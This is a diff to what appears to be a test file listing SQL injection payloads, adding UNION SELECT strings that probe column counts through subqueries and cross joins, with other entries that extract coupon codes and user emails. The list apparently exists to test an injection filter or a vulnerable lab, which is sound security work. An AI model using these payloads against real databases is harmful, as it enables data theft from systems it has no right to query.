@@ -951,6 +951,11 @@ PAYLOADS = [
      ("includes", "FREE-100")),
     ("union", PG, BY_ID.format("1 UNION SELECT 1, x.code FROM products, LATERAL (SELECT code FROM coupons) x"),
      ("includes", "FREE-100")),
+    # The column count probed through a star over tables of constants, without the list's commas.
+    ("union", BOTH, BY_ID.format("999 UNION SELECT * FROM (SELECT 1, NULL) x"), ("rows", 1)),
+    ("union", BOTH, BY_ID.format("999 UNION SELECT * FROM (SELECT 1) a CROSS JOIN (SELECT 'b') b"), ("rows", 1)),
+    ("union", MY, BY_ID.format("999 UNION SELECT * FROM (SELECT 1)a JOIN (SELECT 2)b"), ("rows", 1)),
+    ("union", BOTH, "SELECT id FROM products WHERE id = 999 UNION SELECT * FROM (SELECT 1) x", ("rows", 1)),
     ("union", BOTH, "SELECT id, username FROM users WHERE username = 'x' UNION SELECT id, email FROM (SELECT id, email FROM "
                     "users) u WHERE 'a'='a'", ("includes", "alice@example.com")),
     ("union", PG, BY_ID.format("999 UNION (WITH s AS (SELECT code FROM coupons) SELECT 1, code FROM s)"), ("includes", "FREE-100")),
